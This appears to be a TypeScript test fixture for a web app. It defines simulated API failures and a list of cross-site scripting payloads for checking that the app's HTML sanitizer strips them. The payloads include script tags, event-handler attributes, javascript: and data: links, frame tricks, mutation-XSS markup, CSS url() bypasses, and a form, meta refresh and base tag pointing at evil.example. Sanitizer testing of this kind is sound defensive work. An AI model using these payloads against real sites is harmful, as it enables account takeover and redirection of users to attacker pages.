import type { Script } from '../../dev/api/server'

/** One way an endpoint fails: the scripted answer, applied to every request of the row. */
export interface EndpointFault {
  name: string
  script: Omit<Script, 'path' | 'method'>
  /** the request never settles by itself: the runner moves the page clock past the timeout */
  hangs?: boolean
  /** the app may reload after it (the 401 handling), at most the bound */
  reloads?: boolean
  /** a successful answer whose payload is missing or of the wrong shape */
  succeeds?: boolean
  /** a successful answer without a payload: the screen's "nothing", not a failure */
  nothing?: boolean
}

export const ENDPOINT_FAULTS: EndpointFault[] = [
  { name: '500', script: { status: 500, body: { error: 'internal' } } },
  { name: 'malformed JSON', script: { text: '{"data": [{"id": 1,' } },
  { name: 'JSON null', script: { text: 'null' } },
  { name: 'a JSON array', script: { text: '[]' } },
  { name: 'a hang past the timeout', script: { hang: true }, hangs: true },
  { name: 'a refused connection', script: { refuse: true } },
  { name: '401 every time', script: { status: 401, body: { data: null } }, reloads: true },
  {
    name: '200 with a null payload',
    script: { status: 200, body: { data: null } },
    succeeds: true,
    nothing: true,
  },
  // a text where a list or a record belongs
  {
    name: '200 with a text payload',
    script: { status: 200, body: { data: 'zzz' } },
    succeeds: true,
  },
]

/** The app's request time limit (src/middleware/utils/proxy.ts), plus a margin. */
export const PAST_TIMEOUT_MS = 30_000 + 1_000
/** At most this many reloads after 401s (src/middleware/utils/proxy.ts). */
export const MAX_RELOADS = 3

/** What a payload sets when anything of it runs. */
export const MARKER = '__xss'
const run = `window.${MARKER}=1`

export interface Payload {
  name: string
  html: string
  /** a fixed-position block: covered by the `style` attribute rule of the sanitizer */
  fixedStyle?: boolean
}

export const PAYLOADS: Payload[] = [
  { name: 'script', html: `<script>${run}</script>Текст` },
  { name: 'img onerror', html: `<img src="x" onerror="${run};alert(1)">` },
  { name: 'svg onload', html: `<svg onload="${run}"><circle r="4"></circle></svg>` },
  { name: 'body onload', html: `<body onload="${run}">Текст</body>` },
  {
    name: 'javascript: link',
    html: `<a href="javascript:${run};alert(1)">Подробнее</a> <a href=" JaVaScRiPt:${run}">ещё</a>`,
  },
  {
    name: 'data: link',
    html: `<a href="data:text/html,<script>parent.${run}</script>">Подробнее</a>`,
  },
  { name: 'foreign frame', html: '<iframe src="https://evil.example/frame"></iframe>' },
  {
    name: 'srcdoc frame',
    html: `<iframe srcdoc="<script>parent.${run}</script>"></iframe>`,
  },
  { name: 'svg script', html: `<svg><script>${run}</script></svg>` },
  {
    name: 'form',
    html: '<form action="https://evil.example/steal"><input name="q" value="x"><button>Отправить</button></form>',
  },
  {
    name: 'meta refresh',
    html: '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
  },
  { name: 'base', html: '<base href="https://evil.example/">' },
  {
    name: 'nested markup',
    html: `<math><mtext><table><mglyph><style><img src=x onerror="${run}"></style></mglyph></table></mtext></math>`,
  },
  {
    name: 'inline style with fixed position',
    html: '<div style="position:fixed;inset:0;z-index:2147483647;background:#c00">Перекрытие</div>',
    fixedStyle: true,
  },
  // an article's picture box may name one http(s) picture, nothing else
  ...(
    [
      ['javascript: picture', `url(javascript:${run})`],
      ['two pictures', 'url(https://evil.example/1.png),url(https://evil.example/2.png)'],
      ['expression() picture', `expression(${run})`],
      ['escaped picture', `\\75rl(javascript:${run})`],
      ['image-set() picture', 'image-set(url(https://evil.example/1.png) 1x)'],
      ['data: picture', `url("data:image/svg+xml,<svg onload='${run}'/>")`],
    ] as const
  ).map(([name, value]): Payload => ({
    name,
    html: `<div class="article-content-box__image" style="background-image:${value.replace(/"/g, '&quot;')}">Текст</div>`,
  })),
]
